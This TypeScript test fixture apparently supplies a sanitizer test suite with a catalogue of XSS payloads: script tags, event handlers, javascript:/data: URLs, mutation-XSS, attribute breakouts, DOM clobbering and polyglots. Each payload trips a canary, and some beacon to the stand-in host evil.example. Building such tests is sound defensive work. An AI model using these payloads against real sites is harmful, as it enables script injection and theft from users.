/**
 * Well-known script-injection payloads. Each one, should it ever run, trips a canary that names it
 * and the place it was planted: the global `window.__pwned` set to its code, a request to
 * https://evil.example/<code>, or a dialog showing the code. `code` is unique per payload and place.
 */
export interface Payload {
  /** What the payload tries, as the findings name it. */
  name: string;
  /** The payload as a server would send it in a text or a rich text. */
  text: (code: number) => string;
  /** For a hostile address: the bare address, for the places that take one (links, pictures). */
  address?: (code: number) => string;
}

/** The canary's code run in the app's own window; `window.` keeps a clobbered name from catching it. */
const js = (code: number) => `window.__pwned=${code}`;
/** The same, run from a frame of the app's origin. */
const top = (code: number) => `top.__pwned=${code}`;
export const evil = (code: number) => `https://evil.example/${code}`;
/** A request out, for a frame of another origin, where the app's window is out of reach. */
const beacon = (code: number) => `new Image().src='${evil(code)}'`;

/**
 * The address goes in unescaped: the HTML parser decodes any entities in it, and a double quote
 * would end the href early, so code inside an address quotes with single quotes.
 */
const link = (address: string) => `<a href="${address}">ссылка</a>`;

/** A payload that is an address, placed as a link in rich text and bare where an address goes. */
function address(name: string, make: (code: number) => string, inText = make): Payload {
  // Setting `address` is what puts a payload among ADDRESSES in session.ts. With code 2005 the
  // plain javascript: link gives `<a href="javascript:window.__pwned=2005">` as text and
  // `javascript:window.__pwned=2005` bare. Entity variants pass their own `inText`, since entities
  // mean nothing outside markup.
  return { name, text: (c) => link(inText(c)), address: make };
}

/**
 * Runs in the test process while the text is built, so the code is encoded along with the script.
 * The result holds no quotes or angle brackets and fits any quoted attribute.
 */
const b64 = (s: string) => Buffer.from(s).toString('base64');

/**
 * The position is part of the canary code: the third payload at the second place gets 2 × 1000 + 2
 * = 2002, and `Plan.cell` takes it apart again. The list must therefore stay under 1000 entries,
 * or codes of neighbouring places would collide.
 */
export const PAYLOADS: readonly Payload[] = [
  // Classic script elements
  { name: 'script element', text: (c) => `<script>${js(c)}</script>` },
  { name: 'foreign script source', text: (c) => `<SCRIPT SRC=${evil(c)}></SCRIPT>` },
  { name: 'script split around a stripped tag', text: (c) => `<scr<script>ipt>${js(c)}</scr</script>ipt>` },
  { name: 'script with a null byte in its name', text: (c) => `<scr\u0000ipt>${js(c)}</scr\u0000ipt>` },
  { name: 'script in svg', text: (c) => `<svg><script>${js(c)}</script></svg>` },
  { name: 'script behind a comment break', text: (c) => `<!--<img src="--><script>${js(c)}</script>-->` },

  // Event handlers
  { name: 'img onerror', text: (c) => `<img src=x onerror=${js(c)}>` },
  { name: 'img onerror, quoted and mixed case', text: (c) => `<IMG SRC="x" OnErRoR="${js(c)}">` },
  { name: 'img onerror, slashes for spaces', text: (c) => `<img/src/onerror=${js(c)}>` },
  {
    name: 'img onerror, entity-encoded code',
    // The parser turns the entities into `_` and `=` before the handler is compiled, so the usual
    // assignment runs although the markup never spells the global's name.
    text: (c) => `<img src=x onerror="window.&#95;&#95;pwned&#61;${c}">`,
  },
  {
    name: 'img onerror, unicode escapes in code',
    // The doubled backslash leaves a single one in the markup. JavaScript accepts such escapes
    // inside a name, so this still reaches `window.__pwned`.
    text: (c) => `<img src=x onerror="window.\\u005F\\u005Fpwned=${c}">`,
  },
  { name: 'img onerror, base64 eval', text: (c) => `<img src=x onerror="eval(atob('${b64(js(c))}'))">` },
  { name: 'img onerror split by a null byte', text: (c) => `<img src=x on\u0000error=${js(c)}>` },
  { name: 'svg onload', text: (c) => `<svg onload=${js(c)}>` },
  { name: 'svg onload, slash for a space', text: (c) => `<svg/onload=${js(c)}>` },
  { name: 'svg animate onbegin', text: (c) => `<svg><animate onbegin=${js(c)} attributeName=x dur=1s>` },
  { name: 'body onload', text: (c) => `<body onload=${js(c)}>` },
  { name: 'input autofocus onfocus', text: (c) => `<input autofocus onfocus=${js(c)}>` },
  { name: 'input image onerror', text: (c) => `<input type=image src=x onerror=${js(c)}>` },
  {
    name: 'details ontoggle',
    // An element inserted with `open` fires its toggle event by itself, so no tap is needed.
    text: (c) => `<details open ontoggle=${js(c)}><summary>подробнее</summary></details>`,
  },
  { name: 'video source onerror', text: (c) => `<video><source onerror=${js(c)}></video>` },
  { name: 'audio onerror', text: (c) => `<audio src=x onerror=${js(c)}></audio>` },
  { name: 'marquee onstart', text: (c) => `<marquee onstart=${js(c)}>бегущая строка</marquee>` },
  {
    name: 'handler on a kept element',
    // The element itself is harmless formatting, so this tries whether the attributes go when the
    // tag stays. Neither handler runs until a pointer reaches the text.
    text: (c) => `<b onclick="${js(c)}" onmouseover="${js(c)}">жирный</b>`,
  },

  // Frames, objects, embeds, portals
  { name: 'iframe srcdoc', text: (c) => `<iframe srcdoc="<script>${top(c)}</script>"></iframe>` },
  { name: 'iframe javascript: source', text: (c) => `<iframe src="javascript:${top(c)}"></iframe>` },
  {
    name: 'iframe data: source',
    // A data: document has an opaque origin and cannot write to `top`, hence the request. It also
    // names the cell, which the hit for an attached frame cannot do because that carries no code.
    text: (c) => `<iframe src="data:text/html,<script>${beacon(c)}</script>"></iframe>`,
  },
  { name: 'object javascript: data', text: (c) => `<object data="javascript:${top(c)}"></object>` },
  {
    name: 'object data: html',
    text: (c) => `<object data="data:text/html;base64,${b64(`<script>${beacon(c)}</script>`)}"></object>`,
  },
  {
    name: 'embed svg with a handler',
    // `&quot;` becomes a plain quote when the src is parsed. The inner onload needs double quotes
    // because the beacon already uses single ones, and a raw double quote would end the src.
    text: (c) =>
      `<embed src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload=&quot;${beacon(c)}&quot;/>">`,
  },
  { name: 'embed foreign source', text: (c) => `<embed src="${evil(c)}">` },
  { name: 'portal', text: (c) => `<portal src="${evil(c)}"></portal>` },
  { name: 'template content', text: (c) => `<template><img src=x onerror=${js(c)}></template>` },
  {
    name: 'declarative shadow root',
    // Browsers attach the shadow root while parsing a document; markup set through innerHTML
    // leaves an ordinary template. Either way the img lies outside what a plain query of the tree
    // finds.
    text: (c) => `<div><template shadowrootmode="open"><img src=x onerror=${js(c)}></template></div>`,
  },

  // Script and data addresses
  address('javascript: link', (c) => `javascript:${js(c)}`),
  address('javascript: link, mixed case', (c) => `JaVaScRiPt:${js(c)}`),
  address(
    'javascript: link, hex entity',
    (c) => `javascript:${js(c)}`,
    (c) => `&#x6A;avascript:${js(c)}`,
  ),
  address(
    'javascript: link, decimal entities without semicolons',
    (c) => `javascript:${js(c)}`,
    (c) =>
      `&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058${js(c)}`,
  ),
  address(
    'javascript: link, named colon entity',
    (c) => `javascript:${js(c)}`,
    (c) => `javascript&colon;${js(c)}`,
  ),
  address('javascript: link, tab inside the scheme', (c) => `jav\tascript:${js(c)}`),
  address('javascript: link, newline inside the scheme', (c) => `java\nscript:${js(c)}`),
  address('javascript: link, leading space and control byte', (c) => ` \u0001javascript:${js(c)}`),
  address('javascript: link, percent-encoded code', (c) => `javascript:window.%5F%5Fpwned%3D${c}`),
  address('javascript: link, %0a before the code', (c) => `javascript:%0a${js(c)}`),
  address('javascript: link, unicode escapes in code', (c) => `javascript:window.\\u005F\\u005Fpwned=${c}`),
  address('javascript: link with a dialog', (c) => `javascript:alert(${c})`),
  address('data: html link', (c) => `data:text/html,<script>${beacon(c)}</script>`),
  address(
    'data: html link in base64',
    (c) => `data:text/html;base64,${b64(`<script>${beacon(c)}</script>`)}`,
  ),
  address(
    'data: svg link',
    (c) => `data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='${beacon(c)}'/>`,
  ),
  {
    name: 'svg xlink:href link',
    // Without an `address` this is not counted among the links, and `picture` in session.ts gives
    // the packaged picture for it.
    text: (c) => `<svg><a xlink:href="javascript:${js(c)}"><text y="20">ссылка</text></a></svg>`,
  },
  { name: 'math href link', text: (c) => `<math href="javascript:${js(c)}"><mi>ссылка</mi></math>` },
  {
    name: 'form action',
    text: (c) => `<form action="javascript:${js(c)}"><button>Отправить</button></form>`,
  },
  {
    name: 'button formaction',
    // A button's formaction overrides the form's action, so looking at the form element alone
    // shows nothing.
    text: (c) => `<form><button formaction="javascript:${js(c)}">Отправить</button></form>`,
  },
  { name: 'form to a foreign host', text: (c) => `<form action="${evil(c)}"><button>Войти</button></form>` },

  // The page itself: base address, refresh, styles
  { name: 'base href', text: (c) => `<base href="${evil(c)}/">` },
  { name: 'meta refresh', text: (c) => `<meta http-equiv="refresh" content="0;url=${evil(c)}">` },
  {
    name: 'meta refresh to javascript:',
    text: (c) => `<meta http-equiv="refresh" content="0;url=javascript:${js(c)}">`,
  },
  { name: 'foreign style sheet', text: (c) => `<link rel="stylesheet" href="${evil(c)}">` },
  { name: 'style @import', text: (c) => `<style>@import '${evil(c)}';</style>` },
  { name: 'style attribute url()', text: (c) => `<p style="background:url(${evil(c)})">фон</p>` },
  { name: 'css expression()', text: (c) => `<p style="width:expression(${js(c)})">ширина</p>` },
  { name: 'css url(javascript:)', text: (c) => `<style>p{background:url("javascript:${js(c)}")}</style>` },

  // Mutation XSS and namespace confusion
  {
    name: 'mxss: math mglyph style',
    // On the first parse the table pushes mglyph out as an HTML element, and the img is mere text
    // of the style. Written out and parsed again, mglyph stands directly in mtext, becomes MathML
    // along with the style, and the img turns into an element.
    text: (c) => `<math><mtext><table><mglyph><style><img src=x onerror=${js(c)}>`,
  },
  {
    name: 'mxss: math textarea path id',
    text: (c) =>
      `<math><mi><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=${js(c)} src=1>">`,
  },
  { name: 'mxss: svg p style', text: (c) => `<svg></p><style><a id="</style><img src=1 onerror=${js(c)}>">` },
  {
    name: 'mxss: nested forms in math',
    // The early `</form>` lets a second form nest inside the first. Parsing the written-out result
    // drops the inner form, which leaves mglyph directly in mtext and makes the style's text
    // markup.
    text: (c) => `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${js(c)}>`,
  },
  { name: 'mxss: svg style', text: (c) => `<svg><style><img src=x onerror=${js(c)}></style></svg>` },
  {
    name: 'noscript breakout',
    // With scripting on, noscript holds raw text up to the first closing tag, so the img comes
    // alive. With scripting off, the same characters are just the value of a title.
    text: (c) => `<noscript><p title="</noscript><img src=x onerror=${js(c)}>"></noscript>`,
  },
  { name: 'title breakout', text: (c) => `<title><a title="</title><img src=x onerror=${js(c)}>"></title>` },
  { name: 'style breakout', text: (c) => `<style><a title="</style><img src=x onerror=${js(c)}>"></style>` },
  {
    name: 'textarea breakout',
    text: (c) => `<textarea><a title="</textarea><img src=x onerror=${js(c)}>"></textarea>`,
  },
  { name: 'xmp breakout', text: (c) => `<xmp><a title="</xmp><img src=x onerror=${js(c)}>"></xmp>` },
  {
    name: 'select template comment',
    // Read as raw text, the style ends at the first `</style>` and the img stays inside the rel
    // value. If `<!--` opens a comment instead, it closes within that value and the img follows as
    // an element.
    text: (c) =>
      `<select><template><style><!--</style><a rel="--></style></template></select><img src=x onerror=${js(c)}>">`,
  },

  // Breaking out of an attribute or an element the text is put in
  {
    name: 'double-quote attribute breakout',
    // Put unescaped into `value="…"`, the first quote closes the value and the trailing `x="`
    // takes up the template's own closing quote. There are no angle brackets, so escaping those
    // alone does not stop it.
    text: (c) => `" onmouseover="${js(c)}" autofocus onfocus="${js(c)}" x="`,
  },
  { name: 'single-quote attribute breakout', text: (c) => `' onfocus='${js(c)}' autofocus x='` },
  { name: 'attribute and tag breakout', text: (c) => `"><img src=x onerror=${js(c)}>` },
  { name: 'element breakout', text: (c) => `</span></button></li><svg onload=${js(c)}>` },
  {
    name: 'template syntax',
    // Three template notations in one text. The backslash keeps the last `${` literal here, while
    // the inner one is filled in with the canary code.
    text: (c) =>
      `{@html '<img src=x onerror=${js(c)}>'} {{constructor.constructor('${js(c)}')()}} \${${js(c)}}`,
  },

  // Encodings that decode only in the wrong place
  { name: 'percent-encoded markup', text: (c) => `%3Cimg%20src%3Dx%20onerror%3D${js(c)}%3E%0a%00` },
  { name: 'escaped markup', text: (c) => `&lt;img src=x onerror=${js(c)}&gt;` },
  { name: 'unicode-escaped markup', text: (c) => `\\u003cimg src=x onerror=${js(c)}\\u003e` },
  { name: 'fullwidth brackets', text: (c) => `＜script＞${js(c)}＜/script＞` },

  // DOM clobbering
  {
    name: 'clobbering __proto__',
    // The clobbering payloads take no code and trip no canary, so a cell for them can come only
    // from the session's findings, not from its hits.
    text: () => `<a id="__proto__" name="__proto__">ссылка</a><form id="__proto__"></form>`,
  },
  {
    name: 'clobbering location',
    text: () => `<img name="location" src=x><form name="location"></form><a id="location">x</a>`,
  },
  {
    name: 'clobbering document members',
    // Named images and forms shadow the document's own members, so `document.cookie` would give an
    // element. An img answers to its id only when it has a name too, hence both on the last one.
    text: () => `<img name="cookie"><form name="getElementById"></form><img id="defaultView" name="body">`,
  },
  {
    name: 'clobbering the canary',
    // The init script in watch.ts defines `__pwned` on the window itself, and an own property wins
    // over a named element, so the canary keeps working beside this.
    text: () => `<img id="__pwned" name="__pwned"><a id="__pwned" href="x:y">x</a>`,
  },

  // Polyglots
  {
    name: 'polyglot (0xsobky)',
    // Meant to run as an address, in a handler or as markup. It reports through a dialog, whose
    // message is the code.
    text: (c) =>
      `jaVasCript:/*-/*\`/*\\\`/*'/*"/**/(/* */oNcliCk=alert(${c}) )//%0D%0A%0d%0a//</stYle/</titLe/</teXtarEa/</scRipt/--!>\\x3csVg/<sVg/oNloAd=alert(${c})//>\\x3e`,
  },
  {
    name: 'polyglot (closing everything)',
    // Closes quotes, a comment and the raw-text elements first, then tries twice: a script set
    // through innerHTML does not run, but the svg handler can.
    text: (c) =>
      `'"--></noscript></noembed></template></title></textarea></style></script><script>${js(c)}</script><svg onload=alert(${c})>`,
  },
  {
    name: 'polyglot (attribute, script and url)',
    text: (c) =>
      `javascript:"/*'/*\`/*--></noscript></title></textarea></style></template></noembed></script><html " onmouseover=/*&lt;svg/*/onload=alert(${c})//>`,
  },
];
